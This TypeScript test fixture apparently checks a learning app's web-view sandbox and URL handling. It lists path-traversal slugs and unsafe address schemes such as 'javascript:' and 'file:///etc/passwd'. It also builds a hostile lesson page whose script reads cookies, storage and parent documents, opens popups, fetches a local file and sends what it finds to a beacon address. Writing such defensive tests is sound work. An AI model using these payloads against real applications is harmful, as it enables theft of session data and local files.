// Values a hostile or compromised backend might put into a record. Each one probes one rule of
// the app: values in paths and queries stay inside their own endpoint, only web addresses are
// opened or loaded, and a lesson page can neither reach the app's storage nor open windows.

/** Slugs and batch codes that would change the endpoint if they were not encoded. */
export const HOSTILE_SLUGS = [
  '../profile/',
  '../../api/v1/password/change/',
  'intro?slug=other&batch=x',
  'intro#fragment',
  'a/b/../c',
  '..',
  '%2e%2e%2fprofile',
] as const;

/** Addresses that are not web addresses: none may be opened or loaded. */
export const HOSTILE_ADDRESSES = [
  'javascript:alert(document.domain)',
  'file:///etc/passwd',
  'content://com.android.contacts/contacts',
  'intent://scan/#Intent;scheme=zxing;end',
  'data:text/html,<script>alert(1)</script>',
  'orvel://signout',
  'tel:+8801710000001',
  '//example.org/no-scheme',
] as const;

/** The path, under the backend's own address, that the hostile page reports what it found to. */
export const BEACON_PATH = '/__chaos/beacon';

/**
 * A lesson or article body that tries everything a page should not be able to do, and reports
 * what it managed to the beacon (which a test intercepts). Every probe catches its own error.
 */
export function hostilePage(beaconBase: string): string {
  const beacon = JSON.stringify(`${beaconBase}${BEACON_PATH}`);
  return `<h2>A lesson with a hostile script</h2>
<p><a href="javascript:alert('lesson link')">javascript link</a>
<a href="file:///etc/passwd">local file link</a>
<a href="intent://scan/#Intent;scheme=zxing;end">intent link</a></p>
<img src="file:///etc/passwd" alt="local file picture">
<iframe src="file:///etc/hosts" title="local file frame"></iframe>
<script>
(function () {
  var found = {};
  function probe(name, read) {
    try { found[name] = String(read()); } catch (error) { found[name] = 'blocked: ' + (error && error.name); }
  }
  probe('cookie', function () { return document.cookie; });
  probe('storage', function () { return JSON.stringify(window.localStorage); });
  probe('session', function () { return JSON.stringify(window.sessionStorage); });
  probe('parentStorage', function () { return JSON.stringify(parent.localStorage); });
  probe('parentDocument', function () { return parent.document.documentElement.outerHTML; });
  probe('topHref', function () { return top.location.href; });
  probe('opener', function () { return window.opener; });
  probe('name', function () { return window.name; });
  probe('href', function () { return location.href; });
  probe('referrer', function () { return document.referrer; });
  probe('page', function () { return document.documentElement.outerHTML; });
  probe('popup', function () { return window.open('https://example.org/chaos-popup'); });
  probe('topNavigation', function () { top.location.href = 'https://example.org/chaos-top'; return 'sent'; });
  function tell(message) {
    try { parent.postMessage(message, '*'); } catch (error) { /* nothing to tell */ }
  }
  tell(JSON.stringify({ link: 'https://example.org/chaos-link' }));
  tell(JSON.stringify({ link: 'javascript:alert(1)' }));
  tell(JSON.stringify({ link: 'file:///etc/passwd' }));
  tell(JSON.stringify({ height: 'tall' }));
  tell(JSON.stringify({ height: -40 }));
  tell(JSON.stringify({ height: null }));
  tell({ height: 9 });
  tell('not json');
  function report() {
    try {
      var image = new Image();
      image.src = ${beacon} + '?found=' + encodeURIComponent(JSON.stringify(found));
    } catch (error) { /* nowhere to report */ }
  }
  try {
    fetch('file:///etc/passwd').then(function (r) { return r.text(); }).then(
      function (text) { found.file = text.slice(0, 80); report(); },
      function (error) { found.file = 'blocked: ' + (error && error.name); report(); }
    );
  } catch (error) {
    found.file = 'blocked: ' + (error && error.name);
    report();
  }
  document.addEventListener('click', function () {
    probe('popupOnClick', function () { return window.open('https://example.org/chaos-click-popup'); });
    tell(JSON.stringify({ link: 'https://example.org/chaos-click-link' }));
    report();
  });
})();
</script>
<p>The end of the hostile lesson.</p>`;
}

/** HTML fields: shown through the HTML renderer, or (lessons) in the web view. */
export const HTML_FIELDS =
  /^(description|details|body|what_you_learn|content|short_description|page_content|text)$/;
/** Fields that end up in a request's path or query. */
export const SLUG_FIELDS = /(^|_)(slug|batch|batch_code|key|id)$/;
/** Fields that hold an address to open or to load. */
export const ADDRESS_FIELDS = /(website|link|url|thumbnail|thumb|photo|logo|image|picture)$/;
